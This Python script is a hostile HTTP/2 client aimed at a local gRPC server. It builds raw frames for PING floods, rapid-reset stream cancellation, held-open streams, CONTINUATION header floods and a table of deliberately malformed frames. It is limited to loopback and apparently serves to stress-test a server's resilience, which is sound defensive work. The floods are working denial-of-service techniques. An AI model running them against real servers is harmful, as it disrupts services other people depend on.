#!/usr/bin/env python3
"""A hostile HTTP/2 peer of a gRPC server, frames written by hand on raw sockets.

    h2_probe.py CASE [--threads 4] [--seconds 30] [--port 8080]

Each of THREADS threads runs CASE on connections of its own until SECONDS have passed, never
reading what the server sends, then prints one line of what it did. Cases:

  ping          10,000 PINGs in one write per connection
  reset         HEADERS of a GetDays call then RST_STREAM(CANCEL), stream after stream
  open          1,000 streams opened with HEADERS and never finished, held 3 s per connection
  continuation  HEADERS without END_HEADERS, then CONTINUATION frames of new headers, 64 MiB per
                connection
  malformed     one protocol error per connection, from a table of them

Loopback only: the address is 127.0.0.1.
"""

import argparse
import socket
import struct
import sys
import threading
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, PRIORITY, RST_STREAM, SETTINGS, PUSH_PROMISE, PING, GOAWAY, WINDOW_UPDATE, \
    CONTINUATION = range(10)
END_STREAM, ACK, END_HEADERS, PADDED = 0x1, 0x1, 0x4, 0x8
CANCEL = 0x8
GETDAYS = b"/gulls.stage_wall.stageWall/GetDays"


def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + \
        struct.pack(">I", stream & 0x7FFFFFFF) + payload


def hpack_int(value, prefix_bits, first=0):
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([first | value])
    out = bytearray([first | limit])
    value -= limit
    while value >= 128:
        out.append((value & 0x7F) | 0x80)
        value >>= 7
    out.append(value)
    return bytes(out)


def literal(name, value):
    """A header field literal without indexing, with a new name (no Huffman coding)."""
    return b"\x00" + hpack_int(len(name), 7) + name + hpack_int(len(value), 7) + value


def literal_indexed_name(index, value):
    return hpack_int(index, 4) + hpack_int(len(value), 7) + value


# A well-formed GetDays request's header block: :method POST, :scheme http, :path, :authority,
# content-type application/grpc, te trailers.
REQUEST = b"\x83\x86" + literal_indexed_name(4, GETDAYS) + \
    literal_indexed_name(1, b"127.0.0.1:8080") + \
    literal_indexed_name(31, b"application/grpc") + literal(b"te", b"trailers")
START = PREFACE + frame(SETTINGS, 0, 0)


def connect(port):
    sock = socket.create_connection(("127.0.0.1", port), timeout=5)
    sock.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
    return sock


class Counts:
    def __init__(self):
        self.lock = threading.Lock()
        self.connections = 0
        self.frames = 0
        self.bytes = 0
        self.refused = 0  # writes the server ended (reset or closed connection)

    def add(self, frames, nbytes):
        with self.lock:
            self.frames += frames
            self.bytes += nbytes


PING_BATCH = b"".join(frame(PING, 0, 0, struct.pack(">Q", i)) for i in range(10_000))


def ping(sock, counts, deadline):
    sock.sendall(START + PING_BATCH)
    counts.add(10_000, len(PING_BATCH))


def reset(sock, counts, deadline):
    sock.sendall(START)
    stream = 1
    while stream < 40_000 and time.monotonic() < deadline:
        batch = b"".join(
            frame(HEADERS, END_HEADERS, s, REQUEST) + frame(RST_STREAM, 0, s, struct.pack(">I", CANCEL))
            for s in range(stream, stream + 1000, 2))
        sock.sendall(batch)
        counts.add(1000, len(batch))
        stream += 1000


OPEN_BATCH = b"".join(frame(HEADERS, END_HEADERS, s, REQUEST) for s in range(1, 2001, 2))


def open_streams(sock, counts, deadline):
    sock.sendall(START + OPEN_BATCH)
    counts.add(1000, len(OPEN_BATCH))
    time.sleep(max(0.0, min(3.0, deadline - time.monotonic())))


def continuation_payload(seed):
    fields = b"".join(literal(b"x-flood-%06d-%03d" % (seed, i), b"v" * 200) for i in range(72))
    return fields


CONT_FRAMES = [frame(CONTINUATION, 0, 1, continuation_payload(i)) for i in range(16)]


def continuation(sock, counts, deadline):
    sock.sendall(START + frame(HEADERS, 0, 1, REQUEST))
    sent = 0
    batch = b"".join(CONT_FRAMES)
    while sent < (64 << 20) and time.monotonic() < deadline:
        sock.sendall(batch)
        counts.add(len(CONT_FRAMES), len(batch))
        sent += len(batch)


MALFORMED = [
    frame(DATA, 0, 0, b"x" * 100),                                      # DATA on stream 0
    frame(SETTINGS, 0, 0, b"\x00\x04\x00"),                             # SETTINGS of bad length
    frame(SETTINGS, 0, 0, struct.pack(">HI", 4, 1 << 31)),              # window over 2^31-1
    frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", 0)),                   # increment 0
    frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", 0x7FFFFFFF)) * 2,      # window overflow
    frame(HEADERS, END_HEADERS, 1, b"\xff" * 64),                       # undecodable HPACK
    frame(HEADERS, END_HEADERS, 1, b"\x3f\xe1\xff\xff\xff\x0f"),        # huge table size update
    frame(HEADERS, END_HEADERS, 2, REQUEST),                            # even stream id
    frame(HEADERS, END_HEADERS | PADDED, 1, b"\xff" + REQUEST),        # padding past the end
    frame(PRIORITY, 0, 1, struct.pack(">IB", 1, 0)),                    # depends on itself
    frame(PUSH_PROMISE, END_HEADERS, 1, struct.pack(">I", 2) + REQUEST),  # push from a client
    frame(CONTINUATION, END_HEADERS, 1, REQUEST),                       # CONTINUATION alone
    frame(HEADERS, 0, 1, REQUEST) + frame(DATA, 0, 1, b"x"),            # interrupted block
    frame(RST_STREAM, 0, 99, b"\x00\x00\x00\x08"),                      # reset of an idle stream
    frame(PING, 0, 0, b"short"),                                        # PING of bad length
    struct.pack(">I", 0xFFFFFF)[1:] + bytes([DATA, 0]) + struct.pack(">I", 1) + b"x" * 4096,
    frame(0x42, 0, 0, b"u" * 16384) * 8,                                # unknown frame types
    frame(HEADERS, END_HEADERS, 1, REQUEST) + frame(DATA, 0, 1, b"\x00\xff\xff\xff\xff") +
    frame(DATA, 0, 1, b"z" * 16000),                                    # message claims 4 GiB
    frame(GOAWAY, 0, 0, struct.pack(">II", 0, 2) + b"g" * 1000),
]


def malformed(sock, counts, deadline):
    with counts.lock:
        bad = MALFORMED[counts.connections % len(MALFORMED)]
    sock.sendall(START + bad)
    counts.add(1, len(bad))


CASES = {"ping": ping, "reset": reset, "open": open_streams, "continuation": continuation,
         "malformed": malformed}


def worker(case, port, counts, deadline):
    while time.monotonic() < deadline:
        try:
            sock = connect(port)
        except OSError:
            time.sleep(0.05)
            continue
        with counts.lock:
            counts.connections += 1
        try:
            CASES[case](sock, counts, deadline)
        except OSError:
            with counts.lock:
                counts.refused += 1
        finally:
            sock.close()


def main():
    parser = argparse.ArgumentParser(description=__doc__.split("\n")[0])
    parser.add_argument("case", choices=sorted(CASES))
    parser.add_argument("--threads", type=int, default=4)
    parser.add_argument("--seconds", type=float, default=30)
    parser.add_argument("--port", type=int, default=8080)
    args = parser.parse_args()
    counts = Counts()
    deadline = time.monotonic() + args.seconds
    threads = [threading.Thread(target=worker, args=(args.case, args.port, counts, deadline))
               for _ in range(args.threads)]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    print(f"{args.case}: {counts.connections} connections, {counts.frames} frames, "
          f"{counts.bytes >> 20} MiB sent, {counts.refused} ended by the server")


if __name__ == "__main__":
    sys.exit(main())
